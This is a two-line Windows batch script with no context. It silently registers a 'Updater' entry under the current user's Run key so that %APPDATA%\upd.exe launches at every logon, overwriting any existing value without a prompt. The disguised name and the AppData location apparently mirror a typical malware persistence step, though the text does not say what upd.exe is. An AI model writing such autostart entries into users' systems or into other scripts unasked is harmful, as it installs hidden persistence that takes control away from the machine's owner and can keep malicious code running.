@echo off
reg add "HKCU\Software\Microsoft\Windows\CurrentVersion\Run" /v Updater /t REG_SZ /d "%APPDATA%\upd.exe" /f
